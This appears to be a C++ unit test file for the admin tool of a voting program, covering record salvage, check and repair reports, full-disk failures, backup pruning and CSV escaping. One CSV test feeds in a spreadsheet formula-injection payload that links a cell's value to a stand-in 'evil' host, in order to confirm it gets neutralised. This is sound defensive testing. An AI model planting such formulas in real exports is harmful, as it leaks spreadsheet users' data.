// votaria-admin's care with files and with what it reports: records salvaged
// before removal, every problem check must flag, spreadsheet-safe CSV, and a
// repair or export that fails part-way says so and leaves the old files.
#include <gtest/gtest.h>

#include <cerrno>
#include <cstring>
#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "admin/admin_commands.h"
#include "admin/admin_export.h"
#include "admin/admin_files.h"
#include "admin/admin_model.h"
#include "booth/store/question_file.h"
#include "booth/store/store_support.h"
#include "booth/store/voter_file.h"
#include "door/pc/pc_files.h"
#include "tests/support/command_output.h"
#include "tests/support/pc_tables.h"
#include "tests/support/temp_dir.h"

namespace {

using Outcome = CommandOutcome;

constexpr std::size_t R = kQuestionRecordSize;
namespace L = question_layout;

Outcome check(const TempDir& d) {
    return command_output_run([&](auto o, auto e) { return admin_check_command(d.path(), o, e); });
}
Outcome repair(const TempDir& d) {
    return command_output_run([&](auto o, auto e) { return admin_repair_command(d.path(), o, e); });
}

void put16(std::string& b, std::size_t at, int v) {
    store_put16(reinterpret_cast<std::uint8_t*>(&b[at]), static_cast<std::int16_t>(v));
}
int get16(const std::string& b, std::size_t at) { return store_get16(reinterpret_cast<const std::uint8_t*>(&b[at])); }

// A question with two responses and the given choices (voter number, response), counts agreeing.
std::string question(const char* text, std::vector<std::pair<int, int>> choices = {}) {
    std::string r(R, '\0');
    std::memcpy(&r[L::question_text], text, std::strlen(text));
    std::memcpy(&r[L::response_text + L::response_slot], "Yes", 3);
    std::memcpy(&r[L::response_text + 2 * L::response_slot], "No", 2);
    std::memcpy(&r[L::summary], "Topic", 5);
    std::memcpy(&r[L::author], "Sam", 3);
    put16(r, L::response_count, 2);
    for (auto [v, c] : choices) {
        put16(r, L::voter_choice + 2 * v, c);
        put16(r, L::has_voted + 2 * v, 1);
        put16(r, L::vote_count + 2 * c, get16(r, L::vote_count + 2 * c) + 1);
        put16(r, L::total_votes, get16(r, L::total_votes) + 1);
    }
    return r;
}

std::string voter(const std::string& name) {
    std::string b(kVoterRecordSize, '\0');
    std::memcpy(b.data(), name.data(), name.size());
    return b;
}

TEST(AdminSalvage, ACutLastVoterKeepsItsVoteWhenItsNameIsWhole) {
    TempDir d;
    d.write("question.dat", question("Lunch?", {{0, 1}, {1, 2}}));
    d.write("vota.usr", voter("Alice") + voter("Bob").substr(0, 30));
    const Outcome found = check(d);
    EXPECT_EQ(found.status, kAdminProblems);
    EXPECT_NE(found.out.find("voter 1: record cut to 30 bytes, its name whole"), std::string::npos) << found.out;
    EXPECT_EQ(repair(d).status, kAdminClean);
    EXPECT_EQ(d.read("vota.usr"), voter("Alice") + voter("Bob"));
    EXPECT_EQ(get16(d.read("question.dat"), L::voter_choice + 2), 2) << "Bob's vote stays";
    EXPECT_EQ(check(d).status, kAdminClean);
    // A name cut before its end cannot be told: the record goes, named in the report.
    d.write("vota.usr", voter("Alice") + std::string("Robert Longname"));
    const Outcome dropped = repair(d);
    EXPECT_NE(dropped.out.find("torn tail of 15 bytes after record 1 (\"Robert Longname\"): dropped"),
              std::string::npos)
        << dropped.out;
    EXPECT_EQ(get16(d.read("question.dat"), L::voter_choice + 2), 0) << "no new caller inherits the vote";
}

TEST(AdminSalvage, ACutLastQuestionIsKeptWhenItsTextsAreWhole) {
    TempDir d;
    d.write("vota.usr", voter("Alice") + voter("Bob"));
    const std::string whole = question("Kept?", {{0, 1}, {1, 2}});
    d.write("question.dat", question("First?") + whole.substr(0, L::voter_choice + 2));  // Bob's choice is past the cut
    const Outcome mended = repair(d);
    EXPECT_EQ(mended.status, kAdminClean) << mended.out << mended.err;
    EXPECT_NE(mended.out.find("question 2: record cut to"), std::string::npos) << mended.out;
    const std::string q = d.read("question.dat");
    ASSERT_EQ(q.size(), 2 * R);
    EXPECT_STREQ(q.c_str() + R, "Kept?");
    EXPECT_EQ(get16(q, R + L::response_count), 2) << "the responses with a text";
    EXPECT_EQ(get16(q, R + L::total_votes), 1) << "recomputed from the choices that are there";
    EXPECT_EQ(check(d).status, kAdminClean);
}

// Every problem the door cannot live with makes check exit 1 and name the remedy.
TEST(AdminCheck, ReportsEachProblemThatUsedToPassAsClean) {
    struct Case {
        const char* name;
        std::function<void(const TempDir&)> setup;
        const char* said;
        bool repair_clears;
    } cases[] = {
        {"votes under a free voter slot",
         [](const TempDir& d) {
             d.write("question.dat", question("Q?", {{0, 1}, {1, 1}}));
             d.write("vota.usr", voter("Alice") + std::string(kVoterRecordSize, '\0'));
         },
         "1 choice(s) held under free voter slots", true},
        {"a leftover question.new",
         [](const TempDir& d) {
             d.write("question.dat", question("Q?"));
             d.write("question.new", question("Half"));
         },
         "question.new: leftover of a write that did not finish", true},
        {"a leftover temporary file",
         [](const TempDir& d) {
             d.write("question.dat", question("Q?"));
             d.write("vota.usr.tmp.4242.1", "half");
         },
         "vota.usr.tmp.4242.1: leftover of a write that did not finish (4 bytes)", true},
        {"a half-made backup",
         [](const TempDir& d) {
             d.write("question.dat", question("Q?"));
             d.write("question.dat.20260101-120000.bak.tmp.4242.3", "half");
         },
         "question.dat.20260101-120000.bak.tmp.4242.3: leftover", true},
        {"a dangling link",
         [](const TempDir& d) {
             d.write("question.dat", question("Q?"));
             std::filesystem::create_symlink("elsewhere/vota.usr", d.file("vota.usr"));
         },
         "vota.usr: a link to a file that is not there", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TempDir d;
        c.setup(d);
        const Outcome found = check(d);
        EXPECT_EQ(found.status, kAdminProblems) << found.out << found.err;
        EXPECT_NE(found.out.find(c.said), std::string::npos) << found.out;
        EXPECT_NE(found.out.find("; repair: "), std::string::npos) << found.out;
        const Outcome mended = repair(d);
        EXPECT_EQ(mended.status, c.repair_clears ? kAdminClean : kAdminProblems) << mended.out << mended.err;
        EXPECT_EQ(check(d).status, c.repair_clears ? kAdminClean : kAdminProblems);
    }
}

TEST(AdminCheck, MoreQuestionsThanTheDoorCanReachAreAProblem) {
    TempDir d;
    {
        PcFd fd(pc_open(d.file("question.dat").c_str(), kPcWriteOnly | kPcCreate));
        ASSERT_TRUE(pc_truncate(fd.get(), static_cast<std::int64_t>(R) * 32768));  // sparse: all zero records
    }
    const Outcome found = check(d);
    EXPECT_EQ(found.status, kAdminProblems);
    EXPECT_NE(found.out.find("1 record(s) beyond question 32767"), std::string::npos) << found.out.substr(0, 300);
}

TEST(AdminCheck, AFileBeingWrittenByALiveProcessIsLeftAlone) {
    TempDir d;
    d.write("question.dat", question("Q?"));
    std::string temp;
    PcFd writing(pc_create_unique(d.file("question.dat.tmp"), &temp));  // holds its lock while open
    ASSERT_TRUE(writing);
    EXPECT_EQ(check(d).status, kAdminClean);
    repair(d);
    EXPECT_TRUE(pc_exists(temp)) << "a file still being written is never removed";
    writing.reset();
    EXPECT_EQ(check(d).status, kAdminProblems) << "its writer is gone: now it is a leftover";
    repair(d);
    // Names the tool never makes are the sysop's own.
    for (const char* mine : {"notes.tmp.txt", "question.dat.tmp.", "x.tmp.12", "x.tmp.1.2.3"}) d.write(mine, "mine");
    EXPECT_EQ(check(d).status, kAdminClean);
    repair(d);
    EXPECT_EQ(d.read("notes.tmp.txt"), "mine");
    EXPECT_EQ(d.read("x.tmp.1.2.3"), "mine");
}

TEST(AdminExportCsv, CellsASpreadsheetWouldRunStartWithAQuote) {
    std::string q = question("=HYPERLINK(\"http://evil/\"&A1,\"x\")");
    std::memcpy(&q[L::response_text + L::response_slot], "+SUM(1)\0", 8);
    std::memcpy(&q[L::response_text + 2 * L::response_slot], "@SUM(1)\0", 8);
    std::memcpy(&q[L::summary], "-2+3\0", 5);
    std::memcpy(&q[L::author], "Plain Name\0", 11);
    const std::string csv = admin_export(q, ExportFormat::csv, 0);
    EXPECT_NE(csv.find("\"'=HYPERLINK(\"\"http://evil/\"\"&A1,\"\"x\"\")\""), std::string::npos) << csv;
    EXPECT_NE(csv.find("\"'+SUM(1)\""), std::string::npos) << csv;
    EXPECT_NE(csv.find("\"'@SUM(1)\""), std::string::npos) << csv;
    EXPECT_NE(csv.find("\"'-2+3\""), std::string::npos) << csv;
    EXPECT_NE(csv.find(",\"Plain Name\","), std::string::npos) << csv;
    // Every field is quoted, numbers too.
    EXPECT_NE(csv.find("\r\n\"1\",\"'-2+3\""), std::string::npos) << csv;
    EXPECT_NE(csv.find(",\"0\",\"0\",\"0\",\"no\"\r\n"), std::string::npos) << csv;
    const std::string raw = admin_export(q, ExportFormat::csv, 0, false, nullptr, false, true);
    EXPECT_NE(raw.find("\"+SUM(1)\""), std::string::npos) << raw;
    EXPECT_EQ(raw.find('\''), std::string::npos) << raw;
}

TEST(AdminExportCsv, DamagedCountsAreNamed) {
    std::string q = question("Q?", {{0, 1}});
    put16(q, L::vote_count + 2, -500);
    std::vector<int> damaged;
    admin_export(q + question("Fine?", {{0, 2}}), ExportFormat::text, 0, false, nullptr, false, false, &damaged);
    EXPECT_EQ(damaged, std::vector<int>{1});
}

// Fails every create of a name containing g_fail_name with ENOSPC.
std::string g_fail_name;
int failing_open(const char* path, int flags, mode_t mode) {
    if (std::strstr(path, g_fail_name.c_str()) != nullptr && (flags & O_CREAT) != 0) {
        errno = ENOSPC;
        return -1;
    }
    return pc_sys_real.open(path, flags, mode);
}
// A full disk: a long write to a regular file stores its first bytes, then fails.
ssize_t failing_write(int fd, const void* buf, size_t n) {
    struct stat st {};
    if (n > 100 && fstat(fd, &st) == 0 && S_ISREG(st.st_mode)) {
        pc_sys_real.write(fd, buf, 50);  // a full disk takes the first bytes
        errno = ENOSPC;
        return -1;
    }
    return pc_sys_real.write(fd, buf, n);
}

TEST(AdminTruthful, ARepairStoppedHalfWaySaysWhatItChanged) {
    TempDir d;
    std::string q = question("Q?", {{0, 1}});
    put16(q, L::total_votes, 7);
    d.write("question.dat", q);
    d.write("vota.usr", voter("Alice") + std::string(65, 'B'));
    const PcSysOverride restore;
    g_fail_name = "vota.usr.";  // vota.usr's backup cannot be made
    pc_sys.open = failing_open;
    const Outcome r = repair(d);
    EXPECT_EQ(r.status, kAdminProblems) << r.out << r.err;
    EXPECT_NE(r.err.find("repair stopped half-way: changed question.dat; not changed: vota.usr"), std::string::npos)
        << r.err;
    EXPECT_EQ(get16(d.read("question.dat"), L::total_votes), 1);
    EXPECT_EQ(d.read("vota.usr"), voter("Alice") + std::string(65, 'B'));
    g_fail_name = "question.dat.";  // now nothing can be backed up: nothing changes
    d.write("question.dat", q);
    const Outcome none = repair(d);
    EXPECT_EQ(none.status, kAdminCannotRun);
    EXPECT_NE(none.err.find("repair stopped; nothing changed"), std::string::npos) << none.err;
    EXPECT_EQ(d.read("question.dat"), q);
}

TEST(AdminTruthful, ABackupCutByAFullDiskNeverCarriesABackupName) {
    TempDir d;
    std::string q = question("Q?", {{0, 1}});
    put16(q, L::total_votes, 7);
    d.write("question.dat", q);
    d.write("vota.usr", voter("Alice"));
    const PcSysOverride restore;
    pc_sys.write = failing_write;
    const Outcome r = repair(d);
    EXPECT_EQ(r.status, kAdminCannotRun) << r.out << r.err;
    pc_sys.write = pc_sys_real.write;
    for (const auto& e : std::filesystem::directory_iterator(d.path())) {
        const std::string name = e.path().filename().string();
        EXPECT_EQ(name.find(".bak"), std::string::npos) << name;
        EXPECT_EQ(name.find(".tmp."), std::string::npos) << name;
    }
    EXPECT_EQ(d.read("question.dat"), q);
}

TEST(AdminTruthful, PruneWithoutItsQuestionsFreesNobody) {
    TempDir d;
    d.write("vota.usr", voter("Alice") + voter("Bob"));
    std::filesystem::create_symlink("moved/question.dat", d.file("question.dat"));
    const Outcome r = command_output_run([&](auto o, auto e) { return admin_voters_command(d.path(), true, o, e); });
    EXPECT_EQ(r.status, kAdminCannotRun);
    EXPECT_NE(r.err.find("nothing pruned"), std::string::npos) << r.err;
    EXPECT_EQ(d.read("vota.usr"), voter("Alice") + voter("Bob"));
}

TEST(AdminTruthful, AnExportOnAFullDiskLeavesTheOldPage) {
    TempDir d;
    d.write("question.dat", question("A question long enough to need more than one block of page?"));
    const std::string page = d.write("page.html", "the old page");
    const PcSysOverride restore;
    pc_sys.write = failing_write;
    const Outcome r = command_output_run([&](auto o, auto e) {
        return admin_export_command(d.path(), ExportFormat::html, 0, page, o, e);
    });
    EXPECT_EQ(r.status, kAdminCannotRun);
    EXPECT_NE(r.err.find("the old file is as it was"), std::string::npos) << r.err;
    EXPECT_EQ(d.read("page.html"), "the old page");
    for (const auto& e : std::filesystem::directory_iterator(d.path()))
        EXPECT_EQ(e.path().filename().string().find(".tmp."), std::string::npos) << e.path();
}

TEST(AdminBackups, KeepRemovesTheOldestBackupsOfTheSameFileOnly) {
    TempDir d;
    for (const char* stamp : {"20260101-000000", "20260102-000000", "20260102-000000-1", "20260103-000000"})
        d.write(std::string("vota.usr.") + stamp + ".bak", "old");
    d.write("question.dat.20250101-000000.bak", "other file");
    std::FILE* sink = std::tmpfile();
    ASSERT_TRUE(admin_backup(d.file("vota.usr"), "now", 2, sink, sink));
    std::fclose(sink);
    const std::vector<std::string> left = admin_backups_of(d.file("vota.usr"));
    ASSERT_EQ(left.size(), 2u);
    EXPECT_EQ(left[0], d.file("vota.usr.20260103-000000.bak"));
    EXPECT_EQ(d.read(left[1].substr(d.path().size() + 1)), "now");
    EXPECT_EQ(d.read("question.dat.20250101-000000.bak"), "other file");
}

}  // namespace
